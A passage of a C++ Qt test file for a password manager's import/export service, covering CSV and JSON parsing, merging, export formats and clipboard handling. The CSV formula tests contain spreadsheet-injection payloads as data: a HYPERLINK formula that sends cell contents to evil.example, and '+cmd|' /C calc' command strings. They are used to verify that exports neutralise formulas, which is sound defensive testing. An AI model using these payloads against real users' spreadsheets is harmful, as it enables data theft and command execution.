/*
 * Runs the saved-login service end to end against fake platform pieces, and calls the file parsers
 * and writers under it directly. A test builds its own Store, seeds the login map as raw JSON or
 * through the service, drives a coroutine to its end with awaitTask, and compares what lies in the
 * secure store afterwards. Many tests are split in two: a table of rows, and a slot of the same
 * name that runs once per row. Apart from the locale set once at the start, the tests hand nothing
 * on to each other, so their order does not matter.
 */
#include "accounts/datatransferservice.h"
#include "fakesensitivecheck.h"
#include "accounts/passwordfiles.h"
#include "accounts/savedpasswordspagestate.h"
#include "i18n/applocale.h"
#include "platform/filepicker.h"
#include "platform/sharesheet.h"
#include "platform/clipboard.h"
#include "platform/clock.h"
#include "platform/prefsstore.h"
#include "platform/securestore.h"
#include "support/awaittask.h"
#include "support/heldpipe.h"

#include <QBuffer>
#include <QCoreApplication>
#include <QFile>
#include <QJsonDocument>
#include <QTemporaryDir>
#include <QThread>
#include <QSignalSpy>
#include <QTest>

using namespace corvane;
using accounts::DataTransferService;
using accounts::ImportedCredential;
namespace PF = accounts::PasswordFiles;
using testsupport::awaitTask;
using namespace Qt::StringLiterals;

namespace {

// The whole login map lives under this one key as a single JSON text. The migration test uses the
// same key in the preferences, where the older copy sits.
const QString kKey = DataTransferService::kCredentialsKey.toString();

// Members are built in the order written and destroyed in reverse. The service takes references to
// the pieces above it, so it has to stay last: moved up, it would hold references to objects not
// yet built, and outlive them at the end.
struct Store {
    // Handed to nobody here, yet advancing it is what makes the timed clearing of the clipboard
    // come due in the last test.
    platform::FakeClock clock;
    platform::PrefsStore prefs;
    platform::FakeSecureStore secrets;
    platform::FakeFilePicker picker;
    platform::UnavailableShareSheet sheet;
    // What the saved-passwords page copies into.
    platform::FakeClipboard clipboard;
    DataTransferService service{secrets, prefs, picker, sheet};

    // Reads the fake's entries without going through the service, so a test sees what was really
    // written, including members the service leaves out of its own answers. A key that is absent
    // and a text that is no JSON both come back as an empty object; a test that must tell them
    // apart looks at the entries themselves.
    QJsonObject stored() const
    {
        return QJsonDocument::fromJson(secrets.entries().value(kKey).toUtf8()).object();
    }
    // Writes raw text past the service, so that a test can plant what the service would not write
    // itself: an empty text, broken JSON, or a member that is no object.
    void store(const QByteArray &json) { awaitTask(secrets.write(kKey, QString::fromUtf8(json))); }
};

using Records = QList<ImportedCredential>;

} // namespace

// Lets a test table carry a list of records in a column. The macro specialises a Qt template and
// so must stand at global scope, outside the unnamed namespace above.
Q_DECLARE_METATYPE(Records)

class DataTransferServiceTest : public QObject {
    Q_OBJECT
private slots:
    void initTestCase();
    void legacyLoginsMoveAndTheKeyGoes();
    // Qt Test pairs a slot with its table by name alone: the one ending in _data runs first and
    // fills the rows. Rename one without the other and the test runs without its rows, so its
    // QFETCH fails.
    void maskedPassword_data();
    void maskedPassword();
    void csvRows_data();
    void csvRows();
    void csvPasswords_data();
    void csvPasswords();
    void jsonPasswords_data();
    void jsonPasswords();
    void merge_data();
    void merge();
    void exportsImportBackSkipEverything();
    void exportFormats();
    void importRacingAPageSaveKeepsBoth();
    void storeEdges();
    void pageListsSortedAndCopiesTheRealPassword();
    void readsAskTheGate();
    void openPageFollowsTheStore_data();
    void openPageFollowsTheStore();
    void csvExportKeepsFormulasInert_data();
    void csvExportKeepsFormulasInert();
    void apostropheUndoneOnlyForOwnExport_data();
    void apostropheUndoneOnlyForOwnExport();
    void streamedFileEncodings_data();
    void streamedFileEncodings();
    void streamedFileCaps_data();
    void streamedFileCaps();
    void importFileShowsProgressAndCancels();
    void importFileRefusesWhatItCannotRead_data();
    void importFileRefusesWhatItCannotRead();
    void importedFileEncodings_data();
    void importedFileEncodings();
    void copiedPasswordLeavesTheClipboard_data();
    void copiedPasswordLeavesTheClipboard();
};

void DataTransferServiceTest::initTestCase()
{
    // Error messages and the "Copied" notice are compared as English text further down, so the
    // language must not depend on the machine.
    i18n::AppLocaleSource::instance().setLocale(i18n::AppLocale(QStringLiteral("en")));
}

// Moving the older copy is a merge in which the secure store wins. both.example is in both places
// and keeps the user name "secure"; old.example is in the preferences alone and is carried over.
void DataTransferServiceTest::legacyLoginsMoveAndTheKeyGoes()
{
    Store s;
    s.store(R"({"both.example":{"username":"secure","password":"s1","updatedAt":1}})");
    s.prefs.setString(kKey, QStringLiteral(R"({"old.example":{"username":"ann","password":"p1","updatedAt":1},)"
                                           R"("both.example":{"username":"legacy","password":"l1","updatedAt":1}})"));
    // A successful move also takes the key out of the preferences, so a later start has nothing
    // left to move.
    QVERIFY(awaitTask(s.service.migrateLegacyCredentials()).ok());
    QVERIFY(!s.prefs.contains(kKey));
    const QJsonObject map = s.stored();
    QCOMPARE(map.value(u"old.example").toObject().value(u"username").toString(), QStringLiteral("ann"));
    QCOMPARE(map.value(u"both.example").toObject().value(u"username").toString(), QStringLiteral("secure"));

    // A keychain that refuses keeps the older copy where it is, to move at the next start.
    Store locked;
    locked.prefs.setString(kKey, QStringLiteral(R"({"a.example":{"username":"u","password":"p"}})"));
    locked.secrets.setFailure(platform::Error{platform::Error::Code::Unavailable, QStringLiteral("locked")});
    QVERIFY(!awaitTask(locked.service.migrateLegacyCredentials()).ok());
    QVERIFY(locked.prefs.contains(kKey));
}

void DataTransferServiceTest::maskedPassword_data()
{
    // The number of bullets follows the length between 4 and 14. One character shows as 4 and
    // forty show as 14, so at both ends the mask no longer tells the real length.
    QTest::addColumn<int>("length");
    QTest::addColumn<int>("bullets");
    QTest::addRow("one character: 4") << 1 << 4;
    QTest::addRow("nine: 9") << 9 << 9;
    QTest::addRow("fourteen: 14") << 14 << 14;
    QTest::addRow("forty: 14") << 40 << 14;
}

void DataTransferServiceTest::maskedPassword()
{
    QFETCH(int, length);
    QFETCH(int, bullets);
    const QString masked = PF::maskedPassword(QString(length, u'x'));
    QCOMPARE(masked, QString(bullets, QChar(0x2022)));
}

void DataTransferServiceTest::csvRows_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QList<QStringList>>("rows");
    // Shared by the first three rows: different line ends and stray lines must all come down to
    // the same two rows.
    const QList<QStringList> two{{u"a"_s, u"b"_s}, {u"1"_s, u"2"_s}};
    QTest::addRow("LF") << QStringLiteral("a,b\n1,2\n") << two;
    QTest::addRow("CRLF, no last line end") << QStringLiteral("a,b\r\n1,2") << two;
    // The byte order mark has to go, or the first header would read as the mark plus "a" and match
    // no column name. The line " , ," counts as blank because its cells hold nothing but spaces.
    QTest::addRow("blank and comma-only lines vanish") << QStringLiteral("\uFEFFa,b\n\n , ,\n1,2\n") << two;
    // Between quotes a comma and a line break are plain text, and a doubled quote stands for one.
    // The second line therefore yields a single field: a,"b" then a line break, then c.
    QTest::addRow("quoted comma, quote and line break")
        << QStringLiteral("x\n\"a,\"\"b\"\"\nc\"\n") << QList<QStringList>{{u"x"_s}, {u"a,\"b\"\nc"_s}};
    // A quote may open in the middle of a field. ab"c,d"e gives abc,de: the comma between the
    // quotes does not split, and the quotes themselves are dropped.
    QTest::addRow("quoted stretch inside a field") << QStringLiteral("ab\"c,d\"e,f") << QList<QStringList>{{u"abc,de"_s, u"f"_s}};
    // Trimming is left to later steps, because a space at either end may belong to a password.
    QTest::addRow("fields are not trimmed") << QStringLiteral(" a , b ") << QList<QStringList>{{u" a "_s, u" b "_s}};
}

void DataTransferServiceTest::csvRows()
{
    QFETCH(QString, text);
    QFETCH(QList<QStringList>, rows);
    QCOMPARE(PF::parseCsv(text), rows);
}

void DataTransferServiceTest::csvPasswords_data()
{
    // A record is written here as address, user name, password, name. The error column is empty
    // where the file must be accepted.
    QTest::addColumn<QString>("text");
    QTest::addColumn<Records>("records");
    QTest::addColumn<QString>("error");
    QTest::addRow("manager columns")
        << QStringLiteral("Title,Login URI,Login Username,Login Password,TOTP\nMail,https://m.example/x,ann,pw,123\n")
        << Records{{u"https://m.example/x"_s, u"ann"_s, u"pw"_s, u"Mail"_s}} << QString();
    // The choice goes by how well a header fits, not by which column comes first: bob is taken
    // although e@x stands before it.
    QTest::addRow("username beats an earlier email column")
        << QStringLiteral("email,username,password,url\ne@x,bob,pw,a.example\n")
        << Records{{u"a.example"_s, u"bob"_s, u"pw"_s, QString()}} << QString();
    // Were the header matched on the word "password" alone, the value c would be imported as a
    // password. The file is refused instead.
    QTest::addRow("Password Changed alone is no password column")
        << QStringLiteral("url,username,Password Changed\na,b,c\n") << Records{} << QStringLiteral("No password column found");
    // The date column comes first here, so taking the first header that starts with "Password"
    // would store 2020 in place of real.
    QTest::addRow("Password Last Changed beside Password")
        << QStringLiteral("url,username,Password Last Changed,Password\na.example,u,2020,real\n")
        << Records{{u"a.example"_s, u"u"_s, u"real"_s, QString()}} << QString();
    QTest::addRow("notes skipped, empty type imported, passwords untrimmed")
        << QStringLiteral("type,url,username,password\nnote,n.example,u,p\n,l.example, u2 , p2 \nlogin,http://sn,u,p\n")
        << Records{{u"l.example"_s, u"u2"_s, u" p2 "_s, QString()}} << QString();
    // An empty first user-name cell falls through to the second column, so bee is used.
    QTest::addRow("second user-name column") << QStringLiteral("url,username,username2,password\na.example,,bee,pw\n")
                                             << Records{{u"a.example"_s, u"bee"_s, u"pw"_s, QString()}} << QString();
    QTest::addRow("no url nor name") << QStringLiteral("username,password\nu,p\n") << Records{}
                                     << QStringLiteral("No url or name column found");
    // A file with no text is an error with its own message, not a successful import of nothing.
    QTest::addRow("empty file") << QString() << Records{} << QStringLiteral("Empty CSV");
}

void DataTransferServiceTest::csvPasswords()
{
    QFETCH(QString, text);
    QFETCH(Records, records);
    QFETCH(QString, error);
    // The same call serves the CSV and the JSON tables: it tells the format from the text, as no
    // file name is passed.
    const PF::Parsed parsed = PF::parsePasswordFile(text);
    // Success is compared as an empty message, so a file accepted where a refusal was expected
    // fails here, and so does the reverse. The records are looked at after that, since a failed
    // result has none.
    QCOMPARE(parsed.ok() ? QString() : parsed.error().message, error);
    if (parsed.ok())
        QCOMPARE(parsed.value(), records);
}

void DataTransferServiceTest::jsonPasswords_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<Records>("records");
    QTest::addColumn<QString>("error");
    // A byte order mark and a space before the brace must not make this pass for CSV. The host
    // serves as the address and the name stays empty; "x" is dropped because its value is no
    // object.
    QTest::addRow("our export") << QStringLiteral(
        "\uFEFF {\"format\":\"corvane_passwords\",\"credentials\":{\"a.example\":{\"username\":\"u\",\"password\":\"p\"},\"x\":1}}")
                                << Records{{u"a.example"_s, u"u"_s, u"p"_s, QString()}} << QString();
    // The address comes from the uris inside login, while the name sits one level up. The second
    // item has no login and gives no record.
    QTest::addRow("item list") << QStringLiteral(
        R"({"items":[{"name":"Mail","login":{"uris":[{"uri":"https://m.example"}],"username":"ann","password":"pw"}},)"
        R"({"name":"Note"}]})") << Records{{u"https://m.example"_s, u"ann"_s, u"pw"_s, u"Mail"_s}}
                               << QString();
    // Without a known wrapper each key is taken for a host. "user" is accepted for the user name
    // and "title" for the name.
    QTest::addRow("host map") << QStringLiteral(R"({"h.example":{"user":"u","password":"p","title":"T"}})")
                              << Records{{u"h.example"_s, u"u"_s, u"p"_s, u"T"_s}} << QString();
    // With no password in it, an object of objects could be any JSON at all, so it is refused as
    // unrecognised rather than read as zero logins.
    QTest::addRow("host map without passwords") << QStringLiteral(R"({"h.example":{"user":"u"}})") << Records{}
                                                << QStringLiteral("Unrecognised password JSON");
    QTest::addRow("empty object") << QStringLiteral("{}") << Records{} << QStringLiteral("Unrecognised password JSON");
    // A null user name falls through to the next member that may hold one, giving v. The number
    // 1234 becomes the text "1234", and the bare 7 in the list is passed over.
    QTest::addRow("plain list, null and numbers")
        << QStringLiteral(R"([{"login_uri":"a.example","login_username":null,"username":"v","password":1234},7])")
        << Records{{u"a.example"_s, u"v"_s, u"1234"_s, QString()}} << QString();
    // Neither number fits a 64-bit integer: the lowest is about -9.22e18, just above -9.3e18. They
    // must be written out as floating-point text, since converting them to an integer would
    // overflow.
    QTest::addRow("numbers past 64 bits")
        << QStringLiteral(R"([{"login_uri":"a.example","username":1e300,"password":-9.3e18}])")
        << Records{{u"a.example"_s, u"1e+300"_s, u"-9.3e+18"_s, QString()}} << QString();
    // Under the size cap, but its values would take fifty times the file.
    QTest::addRow("a list of small lists") << u"["_s + u"[1],"_s.repeated(2'000'000) + u"[{\"login_uri\":\"a.example\",\"password\":\"p\"}]]"_s
                                           << Records{} << QStringLiteral("A JSON password file's values may take up to 192 MiB");
}

void DataTransferServiceTest::jsonPasswords()
{
    // The last row's text is about eight million characters, two million times "[1],". It is
    // refused for the room its parsed values would take, not for its length.
    QFETCH(QString, text);
    QFETCH(Records, records);
    QFETCH(QString, error);
    const PF::Parsed parsed = PF::parsePasswordFile(text);
    QCOMPARE(parsed.ok() ? QString() : parsed.error().message, error);
    if (parsed.ok())
        QCOMPARE(parsed.value(), records);
}

void DataTransferServiceTest::merge_data()
{
    // The summary lists added, updated and skipped in that order. An empty host means that the row
    // checks the counts alone.
    QTest::addColumn<Records>("records");
    QTest::addColumn<QString>("host");
    QTest::addColumn<QString>("username");
    QTest::addColumn<QString>("password");
    QTest::addColumn<QList<int>>("summary");
    // The host is lowercased and cut at the path, even with no scheme in front, while its www
    // stays. The user name is trimmed and the password is kept to the last space.
    QTest::addRow("host in capitals with a path") << Records{{u"WWW.Example.COM/login"_s, u" ann "_s, u" pw "_s, {}}}
                                                  << QStringLiteral("www.example.com") << QStringLiteral("ann")
                                                  << QStringLiteral(" pw ") << QList<int>{1, 0, 0};
    // With no address, the name is used as the host.
    QTest::addRow("host from the name") << Records{{QString(), u"u"_s, u"p"_s, u"named.example"_s}}
                                        << QStringLiteral("named.example") << QStringLiteral("u") << QStringLiteral("p")
                                        << QList<int>{1, 0, 0};
    QTest::addRow("neither url nor name") << Records{{QString(), u"u"_s, u"p"_s, QString()}} << QString() << QString()
                                          << QString() << QList<int>{0, 0, 1};
    // Records are compared with the map as it stands after the ones before them. The first changes
    // old/p1 to new/p2 and counts as updated; the second then finds the same login already there
    // and counts as skipped.
    QTest::addRow("stored login replaced, repeat skipped")
        << Records{{u"https://kept.example"_s, u"new"_s, u"p2"_s, {}}, {u"kept.example"_s, u"new"_s, u"p2"_s, {}}}
        << QStringLiteral("kept.example") << QStringLiteral("new") << QStringLiteral("p2") << QList<int>{0, 1, 1};
    // An empty password must not create a login, nor wipe one that is stored.
    QTest::addRow("empty password skipped") << Records{{u"e.example"_s, u"u"_s, QString(), {}}} << QString() << QString()
                                            << QString() << QList<int>{0, 0, 1};
}

void DataTransferServiceTest::merge()
{
    QFETCH(Records, records);
    QFETCH(QString, host);
    QFETCH(QString, username);
    QFETCH(QString, password);
    QFETCH(QList<int>, summary);
    Store s;
    // Each row starts with this one login, so the counts can tell an addition from a replacement.
    s.store(R"({"kept.example":{"username":"old","password":"p1","updatedAt":1}})");
    const auto merged = awaitTask(s.service.mergeCredentials(records));
    QVERIFY(merged.ok());
    // The inner parentheses are needed: the preprocessor does not see braces as grouping, so the
    // commas of the list would split into extra macro arguments.
    QCOMPARE((QList<int>{merged.value().added, merged.value().updated, merged.value().skipped}), summary);
    if (!host.isEmpty()) {
        const QJsonObject entry = s.stored().value(host).toObject();
        QCOMPARE(entry.value(u"username").toString(), username);
        QCOMPARE(entry.value(u"password").toString(), password);
    }
}

void DataTransferServiceTest::exportsImportBackSkipEverything()
{
    Store s;
    // Values picked to break a careless writer: a comma and quotes, which CSV must quote and
    // double, and spaces at both ends, which no step may trim.
    s.store(R"({"a.example":{"username":"ann","password":"p,\"q\"","updatedAt":1},)"
            R"("b.example":{"username":"bob","password":" spaced ","updatedAt":2,"origin":"https://b.example"}})");
    const QString csv = awaitTask(s.service.exportPasswordsCsv());
    const QString json = awaitTask(s.service.exportPasswordsJson());
    // If any character were lost on the way out or back, a login would count as updated. With both
    // skipped the store is left as it was, so the second file meets the same starting point as the
    // first.
    for (const QString &file : {csv, json}) {
        const auto summary = awaitTask(s.service.importPasswords(file));
        QCOMPARE(summary.added, 0);
        QCOMPARE(summary.updated, 0);
        QCOMPARE(summary.skipped, 2);
    }
    // The extra member stays in the JSON export.
    QVERIFY(json.contains(QStringLiteral("\"origin\": \"https://b.example\"")));
}

void DataTransferServiceTest::exportFormats()
{
    // z.example is written first but comes out last, because a QJsonObject keeps its keys sorted.
    // a.example has no password and still gets its row, with an empty cell.
    const QJsonObject map = QJsonDocument::fromJson(R"({"z.example":{"username":"z","password":"a,b"},"a.example":{"username":"a"}})")
                                .object();
    // Every cell quoted: a semicolon or tab inside never splits it, whichever separator is read.
    QCOMPARE(PF::exportCsv(map), QStringLiteral("\"name\",\"url\",\"username\",\"password\",\"note\"\r\n"
                                                "\"a.example\",\"https://a.example\",\"a\",\"\",\"\"\r\n"
                                                "\"z.example\",\"https://z.example\",\"z\",\"a,b\",\"\"\r\n"));
    // The time is passed in, so the whole text can be compared. It is a local time, which is why
    // the result carries neither an offset nor a Z.
    const QString json = PF::exportJson(QJsonObject{{u"h"_s, QJsonObject{{u"password"_s, u"p"_s}}}},
                                        QDateTime(QDate(2025, 3, 4), QTime(9, 5, 7, 123)));
    // Both the member order and the two-space indent are part of the format. QJsonDocument would
    // sort the keys, putting "credentials" first, and indent by four, so its own output would not
    // match.
    QCOMPARE(json, QStringLiteral("{\n  \"format\": \"corvane_passwords\",\n  \"version\": 1,\n"
                                  "  \"exportedAt\": \"2025-03-04T09:05:07.123\",\n"
                                  "  \"credentials\": {\n    \"h\": {\n      \"password\": \"p\"\n    }\n  }\n}"));
    // An empty map still gives a file with its header.
    QCOMPARE(PF::exportCsv({}), QStringLiteral("\"name\",\"url\",\"username\",\"password\",\"note\"\r\n"));
}

// Saving and importing both read the whole map, change it and write it back. If the two
// interleaved, the later write would drop the other's login; they have to take turns.
void DataTransferServiceTest::importRacingAPageSaveKeepsBoth()
{
    Store s;
    // Late answers from the store keep the save under way while the import begins. Without the
    // delay the save could be over first and the test would prove nothing.
    s.secrets.setAnswerDelayMs(20);
    bool saved = false;
    auto save = s.service.saveCredential(QStringLiteral("page.example"), QStringLiteral("u"), QStringLiteral("p"),
                                         QStringLiteral("https://page.example"));
    // Deliberately not awaited here. The continuation notes the result in a local variable, which
    // the test waits for after the import.
    auto saveDone = save.then([&](platform::Status status) { saved = status.ok(); });
    const auto summary = awaitTask(s.service.importPasswords(QStringLiteral("url,username,password\nfile.example,v,q\n")));
    // The import may end before the save's continuation has run, so this keeps the event loop
    // turning until it has. Reading the store earlier could miss the page's login.
    QTRY_VERIFY(saved);
    QCOMPARE(summary.added, 1);
    const QJsonObject map = s.stored();
    QVERIFY(map.contains(u"page.example"));
    QVERIFY(map.contains(u"file.example"));
    QCOMPARE(map.value(u"page.example").toObject().value(u"origin").toString(), QStringLiteral("https://page.example"));
}

void DataTransferServiceTest::storeEdges()
{
    Store s;
    // No key, an empty text and an empty object all mean that no passwords are saved.
    QVERIFY(!awaitTask(s.service.hasSavedPasswords()));
    s.store("");
    QVERIFY(!awaitTask(s.service.hasSavedPasswords()));
    s.store("{}");
    QVERIFY(!awaitTask(s.service.hasSavedPasswords()));
    // "odd" is no login object. Loading leaves it out, but it stays in the stored text, as the
    // next checks show.
    s.store(R"({"a.example":{"username":"u","password":"p"},"odd":"text"})");
    QVERIFY(awaitTask(s.service.hasSavedPasswords()));
    QCOMPARE(awaitTask(s.service.loadCredentials()).keys(), QStringList{QStringLiteral("a.example")});
    // Deleting a host that is not there changes nothing, and the rewritten map still holds the odd
    // member.
    awaitTask(s.service.deleteCredential(QStringLiteral("missing.example")));
    QCOMPARE(s.stored().keys(), (QStringList{QStringLiteral("a.example"), QStringLiteral("odd")}));
    awaitTask(s.service.deleteCredential(QStringLiteral("a.example")));
    // The key still holds "odd" at this point. The answer depends on usable logins, not on whether
    // the map has members.
    QVERIFY(!awaitTask(s.service.hasSavedPasswords()));
    s.store("not json");
    // Has to be announced before the call that logs it. It also works as a check: if the warning
    // does not come, the test fails.
    QTest::ignoreMessage(QtWarningMsg, QRegularExpression(QStringLiteral("loadCredentials error")));
    QVERIFY(awaitTask(s.service.loadCredentials()).isEmpty());
    // Has to work on a text that cannot be parsed, and takes the key itself away instead of
    // writing an empty map.
    awaitTask(s.service.deleteAllCredentials());
    QVERIFY(!s.secrets.entries().contains(kKey));
}

void DataTransferServiceTest::pageListsSortedAndCopiesTheRealPassword()
{
    Store s;
    // Saved in the reverse of the order the page must show. Unlike the merge, this call keeps the
    // capital in Alpha.example.
    awaitTask(s.service.saveCredential(QStringLiteral("zeta.example"), QStringLiteral("z"), QStringLiteral("secret-z")));
    awaitTask(s.service.saveCredential(QStringLiteral("Alpha.example"), QStringLiteral("a"), QStringLiteral("p")));
    // Declared before the page state, which works on it, so that it is destroyed after it.
    platform::FakeClipboard clipboard;
    accounts::SavedPasswordsPageState state(s.service, clipboard);
    QVERIFY(!state.loaded());
    awaitTask(state.reload());
    QVERIFY(state.loaded());
    QCOMPARE(state.rows().size(), 2);
    QCOMPARE(state.rows().first().toMap().value(u"host"_s).toString(), QStringLiteral("Alpha.example"));
    // The two masks follow the bullet rule: secret-z has eight characters and shows eight, while
    // the single p is raised to the minimum of four.
    QCOMPARE(state.passwordText(QStringLiteral("zeta.example"), false), QString(8, QChar(0x2022)));
    QCOMPARE(state.passwordText(QStringLiteral("Alpha.example"), false), QString(4, QChar(0x2022)));
    // Connected before the copy, because a spy records just what is emitted after it was made.
    // Reading it with value() gives an empty result, not a crash, if nothing came.
    QSignalSpy messages(&state, &accounts::SavedPasswordsPageState::messageShown);
    state.copyPassword(QStringLiteral("zeta.example"));
    QCOMPARE(clipboard.text(), QStringLiteral("secret-z"));
    QCOMPARE(messages.value(0).value(0).toString(), QStringLiteral("Copied"));
    // The rows are compared right after these two calls with no reload in between, so a delete
    // also has to bring the list up to date.
    awaitTask(state.deleteOneTask(QStringLiteral("zeta.example")));
    awaitTask(state.deleteOneTask(QStringLiteral("Alpha.example")));
    QVERIFY(state.rows().isEmpty());
    QCOMPARE(s.stored(), QJsonObject());
}

void DataTransferServiceTest::readsAskTheGate()
{
    // Declared before the Store because the service keeps working with its address; in this order
    // it is destroyed after the service.
    accountstest::FakeSensitiveCheck gate;
    Store s;
    // Stored before the gate is set, so there is something for a refused read to hide.
    awaitTask(s.service.saveCredential(QStringLiteral("a.example"), QStringLiteral("u"), QStringLiteral("p")));
    s.service.setGate(&gate);
    QCOMPARE(awaitTask(s.service.loadCredentials()), QJsonObject());
    // A refused export is not an error: it still gives a text, just one without the login.
    QCOMPARE(awaitTask(s.service.exportPasswordsCsv()).contains(u"a.example"_s), false);
    accounts::SavedPasswordsPageState state(s.service, s.clipboard);
    awaitTask(state.reload());
    QVERIFY(state.rows().isEmpty());
    // One question for each of the three reads above: the load, the export and the page's reload.
    // A read that skipped the gate, or asked twice, would change the count.
    QCOMPARE(gate.asked, 3);
    // Filling in a page's form gets its login while the gate is still refusing. That is the one
    // read here which does not depend on its answer.
    QCOMPARE(awaitTask(s.service.credentialForFill(u"a.example"_s)).value(u"username"_s).toString(), u"u"_s);
    gate.pass = true;
    // The same call that came back empty above now lists the login, so the refusal had hidden it
    // without touching the store.
    QCOMPARE(awaitTask(s.service.loadCredentials()).keys(), QStringList{u"a.example"_s});
}

void DataTransferServiceTest::openPageFollowsTheStore_data()
{
    // The change is a keyword that the test turns into a call on the service; the hosts are what
    // the open page must list afterwards, in order.
    QTest::addColumn<QString>("change");
    QTest::addColumn<QStringList>("hosts");
    QTest::addRow("a password file imported") << u"import"_s << QStringList{u"a.example"_s, u"b.example"_s};
    QTest::addRow("a login saved from a page") << u"page"_s << QStringList{u"a.example"_s, u"c.example"_s};
    QTest::addRow("a login deleted elsewhere") << u"delete"_s << QStringList();
    QTest::addRow("everything deleted elsewhere") << u"deleteAll"_s << QStringList();
}

// The saved-passwords page, open while the logins change by another road, lists what is stored.
void DataTransferServiceTest::openPageFollowsTheStore()
{
    QFETCH(QString, change);
    QFETCH(QStringList, hosts);
    Store s;
    awaitTask(s.service.saveCredential(u"a.example"_s, u"ann"_s, u"pa"_s));
    accounts::SavedPasswordsPageState state(s.service, s.clipboard);
    // The one reload the test asks for. Whatever the page shows later has to come from its
    // noticing the store's change.
    awaitTask(state.reload());
    QCOMPARE(state.rows().size(), 1);
    if (change == "import"_L1) {
        const auto summary = awaitTask(s.service.importPasswords(u"url,username,password\r\nhttps://b.example,bob,pb\r\n"_s));
        QCOMPARE(summary.added, 1);
    } else if (change == "page"_L1) {
        QVERIFY(awaitTask(s.service.savePageLogin(u"c.example"_s, u"cy"_s, u"pc"_s, u"https://c.example:443"_s)).ok());
    } else if (change == "delete"_L1) {
        awaitTask(s.service.deleteCredential(u"a.example"_s));
    } else {
        awaitTask(s.service.deleteAllCredentials());
    }
    // Reads the rows anew at each call, which the retrying comparison below relies on; a list
    // taken once would stay out of date.
    auto listed = [&state] {
        QStringList out;
        for (const QVariant &row : state.rows())
            out.append(row.toMap().value(u"host"_s).toString());
        return out;
    };
    // The page may catch up some time after the change itself is done, so the comparison is
    // repeated until it holds or times out.
    QTRY_COMPARE(listed(), hosts);
}

void DataTransferServiceTest::csvExportKeepsFormulasInert_data()
{
    // The cell column is the exact text in the file, with the quotes around it and any inner quote
    // doubled.
    QTest::addColumn<QString>("password");
    QTest::addColumn<QString>("cell");
    QTest::addRow("a link formula") << u"=HYPERLINK(\"http://evil.example/?\"&A1,\"Open\")"_s
                                    << u"\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Open\"\")\""_s;
    QTest::addRow("a command through plus") << u"+cmd|' /C calc'!A0"_s << u"\"'+cmd|' /C calc'!A0\""_s;
    QTest::addRow("minus") << u"-2+3"_s << u"\"'-2+3\""_s;
    QTest::addRow("at") << u"@SUM(1,2)"_s << u"\"'@SUM(1,2)\""_s;
    // A tab or carriage return at the front gets the apostrophe as well, whatever follows it.
    QTest::addRow("a leading tab") << u"\t=1"_s << u"\"'\t=1\""_s;
    QTest::addRow("a leading carriage return") << u"\r=1"_s << u"\"'\r=1\""_s;
    // The value already has an apostrophe before a formula sign. It gets a second, because the
    // import takes one off: ''=1 reads back as '=1. Without it the value's own would be lost.
    QTest::addRow("a leading quote of its own") << u"'=1"_s << u"\"''=1\""_s;
    // What counts is the first character after any leading spaces and separators, so a formula
    // sign behind them is still found.
    QTest::addRow("a space first") << u" =1+1"_s << u"\"' =1+1\""_s;
    QTest::addRow("a semicolon first") << u";=cmd|' /C calc'!A0"_s << u"\"';=cmd|' /C calc'!A0\""_s;
    QTest::addRow("a separator and a space first") << u"|, @x"_s << u"\"'|, @x\""_s;
    // No apostrophe here, since the text starts with a letter. The quotes around the cell keep the
    // semicolon from splitting it, so the equals sign does not come to the front of a cell.
    QTest::addRow("a formula after a separator stays inside its cell") << u"ann;=cmd|' /C calc'!A0"_s
                                                                       << u"\"ann;=cmd|' /C calc'!A0\""_s;
    QTest::addRow("a formula after a tab stays inside its cell") << u"ann\t=1"_s << u"\"ann\t=1\""_s;
    // Signs in the middle of a value are left alone.
    QTest::addRow("plain text") << u"pa=ss+1"_s << u"\"pa=ss+1\""_s;
}

void DataTransferServiceTest::csvExportKeepsFormulasInert()
{
    QFETCH(QString, password);
    QFETCH(QString, cell);
    Store s;
    awaitTask(s.service.saveCredential(u"=cmd.example"_s, u"@ann"_s, password));
    const QString csv = awaitTask(s.service.exportPasswordsCsv());
    // Every cell that would start a formula is written after a quote: the host and the user too.
    QCOMPARE(csv, u"\"name\",\"url\",\"username\",\"password\",\"note\"\r\n"
                  "\"'=cmd.example\",\"https://=cmd.example\",\"'@ann\",%1,\"\"\r\n"_s.arg(cell));
    // Read by a spreadsheet that takes a semicolon or a tab as the separator (the two swapped, so
    // the comma reader splits where it would), no cell starts a formula either.
    for (const QChar separator : {QChar(u';'), QChar(u'\t')}) {
        QString swapped = csv;
        // Both characters are exchanged in a single pass. Two replacements in a row would turn the
        // first one's result back again.
        for (QChar &c : swapped)
            c = c == separator ? QChar(u',') : c == u',' ? separator
                                                         : c;
        for (const QStringList &row : PF::parseCsv(swapped))
            for (const QString &field : row)
                QVERIFY2(field.startsWith(u'\'') || !PF::startsLikeFormula(field), qPrintable(field));
    }
    // What our own export wrote reads back as it was saved.
    awaitTask(s.service.deleteAllCredentials());
    // Imported into an emptied store, so the login counts as added and its values must come from
    // the file, not from what was there before.
    const auto summary = awaitTask(s.service.importPasswords(csv));
    QCOMPARE(summary.added, 1);
    const QJsonObject entry = s.stored().value(u"=cmd.example"_s).toObject();
    QCOMPARE(entry.value(u"username"_s).toString(), u"@ann"_s);
    QCOMPARE(entry.value(u"password"_s).toString(), password);
}

void DataTransferServiceTest::apostropheUndoneOnlyForOwnExport_data()
{
    // The apostrophe is taken off when two things hold: the header is the one our export writes,
    // and what follows the apostrophe would start a formula. The rows vary one of the two at a
    // time.
    QTest::addColumn<QString>("file");
    QTest::addColumn<QString>("password");
    // With another header the apostrophe is part of the password: '-Start99 stays as it is.
    QTest::addRow("another program's file") << u"url,username,password\r\na.example,ann,'-Start99\r\n"_s << u"'-Start99"_s;
    QTest::addRow("another program's file, doubled") << u"url,username,password\r\na.example,ann,''=x\r\n"_s << u"''=x"_s;
    // Under our header the same cell becomes -Start99, because a minus in front is what the export
    // guards.
    QTest::addRow("our export, quoted header") << u"\"name\",\"url\",\"username\",\"password\",\"note\"\r\n"
                                                  "\"a.example\",\"https://a.example\",\"ann\",\"'-Start99\",\"\"\r\n"_s
                                               << u"-Start99"_s;
    QTest::addRow("our older export, bare header") << u"name,url,username,password,note\r\na.example,https://a.example,ann,'-Start99,\r\n"_s
                                                   << u"-Start99"_s;
    // Our header, but t starts no formula. The export would not have added this apostrophe, so it
    // belongs to the value.
    QTest::addRow("our export, an apostrophe of the value's own") << u"name,url,username,password,note\r\na.example,https://a.example,ann,'tis,\r\n"_s
                                                                  << u"'tis"_s;
}

